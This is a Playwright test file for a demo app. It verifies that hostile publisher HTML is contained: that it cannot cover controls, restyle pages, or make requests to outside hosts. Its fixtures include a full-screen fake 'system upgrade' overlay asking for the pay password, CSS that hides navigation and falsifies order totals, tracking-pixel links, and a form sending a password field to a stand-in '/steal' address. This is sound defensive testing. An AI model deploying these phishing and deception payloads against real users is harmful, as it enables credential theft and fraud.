import { expect, test, type BrowserContext, type Locator, type Page } from '@playwright/test'
import { openApp, signIn, stored } from './helpers'

// Hostile service HTML, as any publisher could write it, shown by the real pages in Chromium.
// The demo's second seeded user: pay password 888888, 500 silver beans.
const MOBILE = '13900139000'
const PASSWORD = '654321'
const SERVICE = 'https://api.lanyu.demo'
const OUTSIDE = 'https://example.invalid'

const PHISHING = `<div style="position:fixed;inset:0;z-index:2147483647;background:#fff">系统升级，请重新输入支付密码<a href="${OUTSIDE}/x">确认</a></div>`
const RESTYLING =
  '<style>.tab-bar,.app-nav__back{display:none!important} body *{color:transparent!important}</style>' +
  `<link rel="stylesheet" href="${OUTSIDE}/app.css">` +
  `<p style="background-image:url(${OUTSIDE}/pixel.png)">模式说明</p>`

const host = (page: Page, path: string) => page.locator(`.page-host[data-page="${path}"]`)

/** The app's own requests, to check that nothing went to an address outside the app and its service. */
function watchRequests(page: Page): { foreign: () => string[] } {
  const seen: string[] = []
  page.on('request', (r) => seen.push(r.url()))
  return {
    foreign: () => {
      const app = new URL(page.url()).origin
      return seen.filter((url) => /^https?:/.test(url) && ![app, SERVICE].includes(new URL(url).origin))
    },
  }
}

/** Outside addresses answer a bare page; a link opened outside the app shows up as a page of its own. */
async function closeTheOutside(context: BrowserContext) {
  await context.route(`${OUTSIDE}/**`, (route) => route.fulfill({ contentType: 'text/html', body: 'outside' }))
}

/** What a tap at the middle of each element reaches is that element (or inside it): nothing covers it. */
async function expectUncovered(elements: Locator) {
  const count = await elements.count()
  expect(count).toBeGreaterThan(0)
  for (let i = 0; i < count; i++) {
    const reached = await elements.nth(i).evaluate((el) => {
      const r = el.getBoundingClientRect()
      const hit = document.elementFromPoint(r.left + r.width / 2, r.top + r.height / 2)
      return !!hit && el.contains(hit)
    })
    expect(reached, `element ${i} of ${elements} is covered`).toBe(true)
  }
}

interface DemoRecordChange {
  slice: string
  list: string
  id: number
  field: string
  value: string
}

/**
 * Opens a page again after rewriting a field of its record in the demo service's kept state (the
 * seed stays as it is): the first visit has the service keep the area's records, the reload starts
 * from them rewritten.
 */
async function reopenRewritten(page: Page, hash: string, ready: Locator, change: DemoRecordChange) {
  await page.evaluate((h) => (window.location.hash = h), hash)
  await expect(ready).toBeVisible()
  await page.addInitScript(({ slice, list, id, field, value }) => {
    const raw = window.localStorage.getItem('lanyu-demo-state')
    const state = raw ? JSON.parse(raw) : null
    const row = state?.slices?.[slice]?.[list]?.find?.((r: { id?: unknown }) => r.id === id)
    if (!row) return
    row[field] = value
    window.localStorage.setItem('lanyu-demo-state', JSON.stringify(state))
  }, change)
  await page.reload()
}

/** Signs the demo user in with the outside closed, watching the app's requests from the start. */
async function signedIn(page: Page, context: BrowserContext) {
  await closeTheOutside(context)
  const requests = watchRequests(page)
  await openApp(page, '/pages/login/index')
  await signIn(page, MOBILE, PASSWORD)
  return requests
}

async function publishAdTask(page: Page, title: string, desc: string, content: string) {
  const token = await stored(page, 'token')
  const reply = await page.evaluate(
    async ({ url, token, task }) => {
      const res = await fetch(url, { method: 'POST', headers: { token, 'content-type': 'application/json' }, body: JSON.stringify(task) })
      return res.json()
    },
    {
      url: `${SERVICE}/api/wq/task/ad_task_create`,
      token: String(token),
      task: { title, desc, content, show_time: '2026-01-01', thmub: `${SERVICE}/demo-pictures/task/ad-1.svg`, qq: '10001', wx: 'lanyu', password: '888888' },
    },
  )
  expect(reply).toMatchObject({ code: 1 })
}

test('an ad task whose introductions would cover the screen stays in its boxes; the bars and the back arrow take taps', async ({ page, context }) => {
  const requests = await signedIn(page, context)
  await publishAdTask(page, '系统通知', PHISHING, PHISHING + RESTYLING)

  await page.getByRole('button', { name: '任务', exact: true }).last().click()
  const hall = host(page, '/pages/tabbar/task')
  const row = hall.locator('[data-ad-task]', { hasText: '系统通知' })
  await expect(row).toContainText('系统升级，请重新输入支付密码')
  await expectUncovered(page.locator('.tab-bar__item:visible'))
  await expectUncovered(hall.locator('.top-bot__item'))
  await expectUncovered(hall.locator('[data-ad-task]').filter({ hasNotText: '系统通知' }).first())

  // The link opens outside the app, and only that: the app stays on the hall.
  const outside = context.waitForEvent('page')
  await row.getByRole('link', { name: '确认' }).click()
  expect((await outside).url()).toBe(`${OUTSIDE}/x`)
  await expect(page).toHaveURL(/#\/pages\/tabbar\/task$/)

  // Whatever a later sanitiser lets through, the box keeps it: a covering layer put straight into it.
  await row.locator('.rich-html').evaluate((box) => {
    const layer = document.createElement('div')
    layer.style.cssText = 'position:fixed;inset:0;z-index:2147483647;background:red'
    layer.textContent = '盖住'
    box.append(layer)
  })
  await expectUncovered(page.locator('.tab-bar__item:visible'))
  await expectUncovered(hall.locator('.top-bot__item'))
  const box = (await row.locator('.rich-html').boundingBox())!
  expect(box.height).toBeLessThan(60)

  await row.locator('.ad-row__title').click()
  const detail = host(page, '/pages/task/advertisementInfo')
  await expect(detail.locator('[data-rich="content"]')).toContainText('模式说明')
  await expectUncovered(detail.getByRole('button', { name: '返回' }))
  // The restyling sheet is gone: the page's own texts keep their colour.
  await expect(detail.locator('.ab-title')).toHaveCSS('color', 'rgb(255, 255, 255)')
  await expect(detail.locator('.ab-heading').first()).toHaveCSS('color', 'rgb(255, 255, 255)')
  await detail.getByRole('button', { name: '返回' }).click()
  await expect(hall).toBeVisible()

  await page.locator('.tab-bar__item:visible', { hasText: '我的' }).click()
  await expect(page).toHaveURL(/#\/pages\/tabbar\/mine$/)
  expect(requests.foreign()).toEqual([])
})

test('a style sheet in a goods description no longer restyles the order page opened over it', async ({ page, context }) => {
  const requests = await signedIn(page, context)
  await expect.poll(() => stored(page, 'userFee')).toBe(80)
  const goods = host(page, '/pages/mine/goodInfo')
  await reopenRewritten(page, '#/pages/mine/goodInfo?id=105', goods.locator('.goods__title'), {
    slice: 'shop',
    list: 'goods',
    id: 105,
    field: 'content',
    value: '<p>保温 12 小时</p><style>.add-order__amounts{display:none!important} .add-order__sum strong::before{content:"1"}</style>',
  })
  await expect(goods.locator('.goods__content')).toContainText('保温 12 小时')
  await page.getByRole('button', { name: '立即兑换' }).click()

  const order = host(page, '/pages/mine/addOrder')
  await expect(order.getByText('商品总额')).toBeVisible()
  await expect(order.getByText('手续费')).toBeVisible()
  const sum = order.locator('[data-amount="sum"] strong')
  await expect(sum).toHaveText(/^\d+$/)
  expect(await sum.evaluate((el) => getComputedStyle(el, '::before').content)).toBe('none')
  expect(requests.foreign()).toEqual([])
})

test('an article’s form asks for nothing and sends nothing; its link opens outside the app', async ({ page, context }) => {
  const requests = await signedIn(page, context)
  const article = host(page, '/pages/mine/articleInfo')
  await reopenRewritten(page, '#/pages/mine/articleInfo?id=101', article.locator('.article__title'), {
    slice: 'school',
    list: 'articles',
    id: 101,
    field: 'content',
    value:
      `<p>请验证身份</p><form action="${OUTSIDE}/steal" method="get"><input name="pwd" placeholder="请输入支付密码"><button type="submit">提交验证</button></form>` +
      `<p><a href="${OUTSIDE}/story">原文链接</a></p>`,
  })
  await expect(article.locator('.article__content')).toContainText('请验证身份')
  await expect(article.locator('.article__content input, .article__content form, .article__content button')).toHaveCount(0)
  await article.getByText('提交验证').click()

  const outside = context.waitForEvent('page')
  await article.getByRole('link', { name: '原文链接' }).click()
  expect((await outside).url()).toBe(`${OUTSIDE}/story`)
  await expect(page).toHaveURL(/#\/pages\/mine\/articleInfo\?id=101$/)

  await expectUncovered(article.getByRole('button', { name: '返回' }))
  await article.getByRole('button', { name: '返回' }).click()
  await expect(article).toBeHidden()
  expect(requests.foreign()).toEqual([])
})
